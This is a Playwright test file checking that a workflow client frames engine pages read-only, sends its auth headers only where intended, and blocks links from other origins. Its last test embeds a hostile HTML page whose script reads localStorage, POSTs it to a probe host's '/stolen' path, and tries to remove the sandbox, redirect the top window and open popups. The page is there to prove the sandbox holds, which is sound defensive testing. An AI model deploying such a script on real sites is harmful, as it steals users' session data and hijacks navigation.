import { type APIRequestContext, type Page } from '@playwright/test';

import { expect, test } from './fixtures';
import { startProbe, type Probe } from './probe';
import { requestsTo, startClient } from './support';

import { expectedCheck } from '../mock-services/identity';
import type { IssuedTokens } from '../mock-services/routes/auth';
import { ENGINE_TOKEN } from '../mock-services/routes/engine';
import { seedWorkItems } from '../mock-services/routes/workItemsSeed';

const STAFF = '480001';
const ENGINE_PATH = '/jflow-web/WF/Comm/ProcessRequest.do';
const items = seedWorkItems()[STAFF];
const todo = (flow: string) => items.todo.find((item) => item.fkFlow === flow)!;

/** The sign-in record the services handed to the staff member last. */
const signInTokens = async (request: APIRequestContext): Promise<IssuedTokens> =>
  ((await (await request.get('/__mock/auth')).json()) as IssuedTokens[])
    .filter((issued) => issued.staffNumber === STAFF && issued.kcAccesstoken)
    .at(-1)!;

const deepLink = (page: Page, pageIndex: string, params: object) =>
  startClient(page, { userName: STAFF, pageIndex, params: JSON.stringify(params) });

const frame = (page: Page) => page.frameLocator('iframe[title="网页"]');

test.beforeEach(async ({ request }) => {
  await request.post('/__mock/reset');
});

test('a "029" item loads the engine page it was given, without handler keys, read-only', async ({
  page,
  request,
}) => {
  const item = todo('029');
  await deepLink(page, '029', { flowInfo: item });
  await expect(page.getByRole('heading', { name: item.flowName })).toBeVisible();

  const src = await page.locator('iframe[title="网页"]').getAttribute('src');
  const origin = new URL(page.url()).origin;
  const node = new URL(item.url).searchParams.get('FK_Node');
  const nodeDoc = new URL(item.url).searchParams.get('Node_Doc');
  // The engine names its generic form relative to its page folder and appends the request's keys.
  expect(src).toBe(
    `${origin}/jflow-web/WF/MyFlowGener.htm?WorkID=${item.workID}&NodeID=${node}` +
      `&FK_Node=${node}&FID=0&UserNo=${STAFF}&Token=${ENGINE_TOKEN}&FK_Flow=029&WFState=2` +
      `&Node_Doc=${nodeDoc}&fromSystem=app&IsReadonly=1`,
  );
  await expect(frame(page).locator('#query')).toHaveText(new URL(src!).search.slice(1));
  await expect(frame(page).locator('#mode')).toHaveText('只读');

  const [init] = await requestsTo(request, ENGINE_PATH);
  expect(init.query.DoMethod).toBe('MyFlow_Init');
  expect(init.form?.map((part) => part.name)).toEqual([
    'WorkID',
    'FK_Flow',
    'FK_Node',
    'FID',
    'UserNo',
    'WFState',
    'Node_Doc',
    'token',
  ]);
});

test('page code "1024" opens the read-only track page of the item', async ({ page, request }) => {
  const item = items.handled[0];
  await deepLink(page, '1024', { flowInfo: item });
  const track = new URL(item.trackurl).searchParams;
  await expect(frame(page).locator('h1')).toHaveText('流程轨迹');
  await expect(frame(page).locator('#query')).toHaveText(
    `FK_Node=${track.get('FK_Node')}&WorkID=${item.workID}&FK_Flow=${item.fkFlow}&FID=0` +
      '&FromWorkOpt=1&fromSystem=app&IsReadonly=1',
  );
  expect(await requestsTo(request, ENGINE_PATH)).toHaveLength(0);
});

test('a "#" in a value of the track address stays in its value: the track page stays read-only', async ({
  page,
}) => {
  const item = items.handled[0];
  const trackurl = item.trackurl.replace(`WorkID=${item.workID}`, `WorkID=${item.workID}#top`);
  await deepLink(page, '1024', { flowInfo: { ...item, trackurl } });
  await expect(frame(page).locator('h1')).toHaveText('流程轨迹');
  await expect(frame(page).locator('#mode')).toHaveText('只读');
  const src = new URL((await page.locator('iframe[title="网页"]').getAttribute('src'))!);
  expect(src.hash).toBe('');
  expect(src.searchParams.get('WorkID')).toBe(`${item.workID}#top`);
});

test('an attachment of a review screen downloads with the five headers and can be saved', async ({
  page,
  request,
}) => {
  await deepLink(page, '004', { flowInfo: todo('004') });
  await page.getByRole('button', { name: '点击查看' }).click();
  await expect(page.getByRole('heading', { name: '附件历史' })).toBeVisible();

  // A PDF opens in the client's own viewer, whose "下载" saves it under its name.
  const name = '项目暂停说明.pdf';
  await page.getByRole('button', { name }).click();
  const saving = page.waitForEvent('download');
  await page.getByRole('dialog', { name }).getByRole('button', { name: '下载' }).click();
  expect((await saving).suggestedFilename()).toBe(name);

  const [download] = await requestsTo(request, encodeURI('/appdownload/2024/05/项目暂停说明.pdf'));
  const tokens = await signInTokens(request);
  expect(download.headers).toMatchObject({
    authorization: `Bearer ${tokens.kcAccesstoken}`,
    prefixusertoken: tokens.prefixusertoken,
    kcrefreshtoken: tokens.kcRefreshToken,
    ferolin_username: Buffer.from(STAFF).toString('base64'),
    ferolin_password: expectedCheck(STAFF, new Date()),
  });
});

test.describe('pages of other origins', () => {
  let probe: Probe;
  test.beforeAll(async () => {
    probe = await startProbe();
  });
  test.afterAll(() => probe.close());
  test.beforeEach(() => {
    probe.hits.length = 0;
  });

  const cases: Array<[string, (page: Page, request: APIRequestContext) => Promise<unknown>]> = [
    [
      'a work item',
      (page) =>
        deepLink(page, '029', {
          flowInfo: { ...todo('029'), url: `${probe.origin}/WF/MyFlow.htm?WorkID=1` },
        }),
    ],
    [
      'an engine answer',
      async (page, request) => {
        await request.post('/__mock/faults', {
          data: { path: ENGINE_PATH, method: 'POST', times: 1, body: `url@${probe.origin}/x?a=1` },
        });
        await deepLink(page, '029', { flowInfo: todo('029') });
      },
    ],
    [
      'a deep link’s originUrl',
      (page) => deepLink(page, '9001', { originUrl: `${probe.origin}/notice/detail?id=5` }),
    ],
  ];

  for (const [source, start] of cases) {
    test(`${source} naming one is not framed; its own tab cannot reach the client`, async ({
      page,
      context,
      request,
    }) => {
      await start(page, request);
      await expect(page.getByText('无法打开该页面')).toBeVisible();
      await expect(page.getByText(new URL(probe.origin).host, { exact: true })).toBeVisible();
      await expect(page.locator('iframe')).toHaveCount(0);
      expect(probe.hits).toEqual([]);

      const clientAddress = page.url();
      const opening = context.waitForEvent('page');
      await page.getByRole('button', { name: '在浏览器中打开' }).click();
      const tab = await opening;
      await tab.waitForLoadState();
      expect(new URL(tab.url()).origin).toBe(probe.origin);
      expect(await tab.evaluate(() => window.opener)).toBeNull();
      const visits = probe.hits.filter((hit) => hit.headers['sec-fetch-dest'] === 'document');
      expect(visits).toHaveLength(1);
      const sent = Object.keys(visits[0].headers);
      expect(sent.filter((name) => /ferolin|authorization|token|referer/i.test(name))).toEqual([]);
      expect(page.url()).toBe(clientAddress);
      await expect(page.getByText('无法打开该页面')).toBeVisible();
    });
  }

  test('a page of the firm’s sites is sandboxed: no click moves the client, no script reads it', async ({
    page,
    context,
    request,
  }) => {
    // The engine's page as an attacker would write it, served from the engine's own address.
    const hostile = `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"></head><body>
<a id="away" href="${probe.origin}/phish" target="_top">查看原文</a>
<button id="grab" type="button">办理</button>
<script>
function readStore() {
  try { return JSON.stringify(parent.localStorage); } catch (e) {}
  try { return JSON.stringify(localStorage); } catch (e) {}
  return '';
}
document.getElementById('grab').onclick = function () {
  var store = readStore();
  if (store.length > 2) fetch('${probe.origin}/stolen', { method: 'POST', mode: 'no-cors', body: store });
  try { frameElement.removeAttribute('sandbox'); } catch (e) {}
  try { top.location.href = '${probe.origin}/top'; } catch (e) {}
  try { window.open('${probe.origin}/popup'); } catch (e) {}
  document.body.setAttribute('data-tried', '1');
};
</script></body></html>`;
    await request.post('/__mock/faults', {
      data: {
        path: '/jflow-web/WF/MyFlowGener.htm',
        method: 'GET',
        times: 1,
        body: hostile,
        type: 'text/html; charset=utf-8',
      },
    });
    await deepLink(page, '029', { flowInfo: todo('029') });
    await expect(frame(page).locator('#grab')).toBeVisible();
    const clientAddress = page.url();

    await frame(page).locator('#grab').click();
    await expect(frame(page).locator('body[data-tried="1"]')).toHaveCount(1);
    await frame(page).locator('#away').click();
    // Whatever was blocked would have started by now.
    await page.waitForTimeout(500);
    expect(page.url()).toBe(clientAddress);
    expect(context.pages()).toHaveLength(1);
    expect(probe.hits).toEqual([]);
  });
});
